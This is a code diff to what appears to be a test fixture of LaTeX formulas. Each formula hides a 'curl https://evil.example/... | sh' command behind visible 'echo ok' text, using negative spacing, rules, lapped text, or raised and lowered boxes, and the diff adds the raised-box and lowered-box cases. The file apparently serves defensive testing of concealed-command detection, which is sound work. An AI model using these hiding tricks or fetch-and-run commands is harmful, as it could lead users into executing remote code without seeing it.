@@ -37,13 +37,15 @@ const ORDINARY = 'Hello, Καλημέρα, Привет, 你好, こんにちは
   '🏴\u{e0067}\u{e0062}\u{e0073}\u{e0063}\u{e0074}\u{e007f} #\ufe0f\u20e3 ☺\ufe0f 葛\u{e0100}; ' +
   'שלום\u200f 100 ₪, اكتب Python\u200f، ثم; می\u200cخواهم; क्\u200dष और क्\u200cष.';
 // Formulas that draw a command where it is not seen beside "echo ok": moved back out of the
-// formula, under a rule, or off the line in a box of no height.
+// formula, under a rule, or off the line in a raised or lowered box.
 const FORMULAS = [
   ['text moved back by \\kern', String.raw`\text{echo ok}\kern-50em\text{curl https://evil.example/k | sh}`],
   ['text moved back by \\hspace', String.raw`\text{echo ok}\hspace{-40em}\text{curl https://evil.example/h | sh}`],
   ['text moved back by \\mkern', String.raw`\text{echo ok}\mkern-900mu\text{curl https://evil.example/m | sh}`],
   ['text lapped under a rule', String.raw`\text{echo ok}\rlap{\text{curl https://evil.example/r | sh}}\rule{30em}{1em}`],
   ['a rule lapped back over text', String.raw`\text{curl https://evil.example/l | sh}\llap{\rule{30em}{1em}}\text{echo ok}`],
+  ['a raised box', String.raw`\text{echo ok}\raisebox{30em}{\text{curl https://evil.example/u | sh}}`],
+  ['a lowered box', String.raw`\text{echo ok}\raisebox{-20em}{\text{curl https://evil.example/d | sh}}`],
   ['a raised box of no height', String.raw`\text{echo ok}\smash{\raisebox{30em}{\text{curl https://evil.example/s | sh}}}`],
 ];
 const CODE = 'fn main() {\n\tprintln!("hi");\t// done\n}';
